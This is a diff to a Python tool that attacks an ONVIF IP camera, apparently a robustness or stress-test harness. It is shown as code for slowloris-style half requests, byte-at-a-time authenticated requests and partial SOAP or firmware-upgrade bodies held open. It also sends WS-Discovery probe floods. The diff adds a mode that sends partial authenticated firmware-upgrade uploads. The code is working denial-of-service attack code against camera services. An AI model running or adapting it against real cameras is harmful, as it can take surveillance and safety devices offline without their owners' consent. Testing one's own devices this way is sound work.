@@ -6,7 +6,7 @@ and left idle; half: ARG connections from each SOURCE that send half a request h
 are opened again when the camera closes them; slow: from each SOURCE one authenticated
 GetProfiles (ATTACK_USER, ATTACK_PASSWORD) sent over ARG seconds, again and again. SOURCE may
 be a comma-separated list of addresses; bodies: from each SOURCE N connections (ARG
-"N:DECLARED:SENT:TYPE", TYPE soap, mime or upload: a firmware upgrade) that declare a GetSystemDateAndTime body of DECLARED
+"N:DECLARED:SENT:TYPE", TYPE soap, mime, upload: a firmware upgrade, or login-upload: one with a login) that declare a GetSystemDateAndTime body of DECLARED
 bytes, send SENT bytes of it and hold, opened again when the camera closes them; probes: ARG WS-Discovery Probes sent to the camera's
 UDP port 3702 over 5 s, spread over the SOURCE addresses, the answers counted; pace: from each SOURCE ARG Probes with MessageIDs of their
 own, the first of them sent three times, each answer's delay and count per MessageID. Prints "ready" once the attack is under way, then,
@@ -88,18 +88,23 @@ def first_line(s, timeout):
         return ""
 
 
-def profiles_request():
+def security_header():
+    """A fresh UsernameToken of ATTACK_USER and ATTACK_PASSWORD."""
     user, password = os.environ.get("ATTACK_USER", "admin"), os.environ.get("ATTACK_PASSWORD", "")
     nonce = os.urandom(16)
     created = datetime.datetime.now(datetime.timezone.utc).strftime("%Y-%m-%dT%H:%M:%SZ")
     digest = base64.b64encode(hashlib.sha1(nonce + created.encode() + password.encode()).digest()).decode()
     wsse = "http://docs.oasis-open.org/wss/2004/01/oasis-200401-wss-wssecurity-secext-1.0.xsd"
     wsu = "http://docs.oasis-open.org/wss/2004/01/oasis-200401-wss-wssecurity-utility-1.0.xsd"
-    header = ('<wsse:Security xmlns:wsse="%s" xmlns:wsu="%s"><wsse:UsernameToken><wsse:Username>%s'
-              '</wsse:Username><wsse:Password Type="http://docs.oasis-open.org/wss/2004/01/oasis-200401-'
-              'wss-username-token-profile-1.0#PasswordDigest">%s</wsse:Password><wsse:Nonce>%s</wsse:Nonce>'
-              '<wsu:Created>%s</wsu:Created></wsse:UsernameToken></wsse:Security>'
-              % (wsse, wsu, user, digest, base64.b64encode(nonce).decode(), created))
+    return ('<wsse:Security xmlns:wsse="%s" xmlns:wsu="%s"><wsse:UsernameToken><wsse:Username>%s'
+            '</wsse:Username><wsse:Password Type="http://docs.oasis-open.org/wss/2004/01/oasis-200401-'
+            'wss-username-token-profile-1.0#PasswordDigest">%s</wsse:Password><wsse:Nonce>%s</wsse:Nonce>'
+            '<wsu:Created>%s</wsu:Created></wsse:UsernameToken></wsse:Security>'
+            % (wsse, wsu, user, digest, base64.b64encode(nonce).decode(), created))
+
+
+def profiles_request():
+    header = security_header()
     return request(('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope">'
                     '<s:Header>%s</s:Header><s:Body><trt:GetProfiles xmlns:trt="http://www.onvif.org/ver10/'
                     'media/wsdl"/></s:Body></s:Envelope>' % header).encode())
@@ -265,14 +270,15 @@ elif mode in ("half", "slow", "bodies"):
         count("opened")
         return s
 
-    def send_and_hold(src, data):
-        # Part of a request, then nothing: opened again as soon as the camera lets it go.
+    def send_and_hold(src, make):
+        # Part of a request (made anew for each connection), then nothing: opened again as soon
+        # as the camera lets it go.
         while not stop.is_set():
             s = opened(src)
             if s is None:
                 continue
             try:
-                s.sendall(data)
+                s.sendall(make())
                 while not stop.is_set():
                     r, _, _ = select.select([s], [], [], 0.2)
                     if r:
@@ -284,7 +290,7 @@ elif mode in ("half", "slow", "bodies"):
             s.close()
 
     def half(src):
-        send_and_hold(src, b"POST /onvif/device_service HTTP/1.1\r\nHost: camera\r\nContent-Le")
+        send_and_hold(src, lambda: b"POST /onvif/device_service HTTP/1.1\r\nHost: camera\r\nContent-Le")
 
     def bodies(src):
         # A header and most of a body.
@@ -293,16 +299,20 @@ elif mode in ("half", "slow", "bodies"):
                  else "multipart/related; boundary=\"b\"; type=\"application/xop+xml\"")
         head = ("POST /onvif/device_service HTTP/1.1\r\nHost: %s\r\nContent-Type: %s\r\nContent-Length: %s\r\n\r\n"
                 % (camera, ctype, declared)).encode()
-        part = envelope("")
-        if kind == "upload":  # a firmware upgrade's MIME message without a login
-            part = (b"--b\r\nContent-Type: application/xop+xml\r\n\r\n" + part.replace(
-                b'<tds:GetSystemDateAndTime xmlns:tds="http://www.onvif.org/ver10/device/wsdl"/>',
-                b'<tds:UpgradeSystemFirmware xmlns:tds="http://www.onvif.org/ver10/device/wsdl"><tds:Firmware>'
-                b'<xop:Include xmlns:xop="http://www.w3.org/2004/08/xop/include" href="cid:fw"/></tds:Firmware>'
-                b'</tds:UpgradeSystemFirmware>') + b"\r\n--b\r\nContent-ID: <fw>\r\n\r\n")
-        else:
-            part = part[:part.index(b"</s:Body>")] + b"<!-- "
-        send_and_hold(src, head + part.ljust(int(sent), b"x")[:int(sent)])
+        def make():
+            part = envelope("")
+            if kind in ("upload", "login-upload"):  # a firmware upgrade's MIME message
+                part = (b"--b\r\nContent-Type: application/xop+xml\r\n\r\n" + part.replace(
+                    b'<tds:GetSystemDateAndTime xmlns:tds="http://www.onvif.org/ver10/device/wsdl"/>',
+                    b'<tds:UpgradeSystemFirmware xmlns:tds="http://www.onvif.org/ver10/device/wsdl"><tds:Firmware>'
+                    b'<xop:Include xmlns:xop="http://www.w3.org/2004/08/xop/include" href="cid:fw"/></tds:Firmware>'
+                    b'</tds:UpgradeSystemFirmware>') + b"\r\n--b\r\nContent-ID: <fw>\r\n\r\n")
+                if kind == "login-upload":
+                    part = part.replace(b"<s:Body>", b"<s:Header>%s</s:Header><s:Body>" % security_header().encode())
+            else:
+                part = part[:part.index(b"</s:Body>")] + b"<!-- "
+            return head + part.ljust(int(sent), b"x")[:int(sent)]
+        send_and_hold(src, make)
 
     def slow(src):
         # A legal request, a byte at a time over ARG seconds; the answer read, then the next.
